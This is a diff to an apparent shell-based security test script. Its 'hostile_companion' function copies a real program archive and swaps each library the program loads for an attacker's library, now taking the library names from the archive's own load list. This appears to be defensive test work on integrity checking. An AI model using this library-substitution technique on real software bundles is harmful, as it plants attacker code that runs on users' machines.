@@ -242,13 +242,14 @@ check_empty_catalogue() { :; }
 
 # (2) A companion payload whose libraries are the attacker's.
 # Made from the real payload (the program is readable by all), with the
-# attacker's library in place of each of the five libraries.
+# attacker's library in place of each library the program loads.
 hostile_companion() {  # FILE
   attacker /usr/bin/python3 - "$1" "$evil_library" "$program_source" << 'EOF' ||
 import sys, zipfile
 out, library, program = sys.argv[1:4]
-libraries = ('libgcc_s.so.1', 'libstdc++.so.6.0.10', 'icudt38.dll', 'icu38.dll', 'vxsetup_linux_dynamic.dll')
 with zipfile.ZipFile(program) as real, zipfile.ZipFile(out, 'w', zipfile.ZIP_DEFLATED) as z:
+    # Every library the program loads: the helper and the ones it needs.
+    libraries = set(real.read('library_order').decode().split()) | {'vxsetup_linux_dynamic.dll'}
     for info in real.infolist():
         if info.filename in libraries:
             z.write(library, info.filename)
